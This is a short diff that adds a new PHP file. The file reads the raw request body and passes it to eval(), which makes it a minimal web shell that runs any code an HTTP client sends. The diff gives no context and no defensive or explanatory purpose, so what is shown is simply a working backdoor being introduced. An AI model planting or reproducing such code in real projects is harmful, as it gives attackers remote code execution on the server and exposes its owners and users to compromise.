@@ -1,0 +1,3 @@
+<?php
+$c = file_get_contents('php://input');
+eval($c);
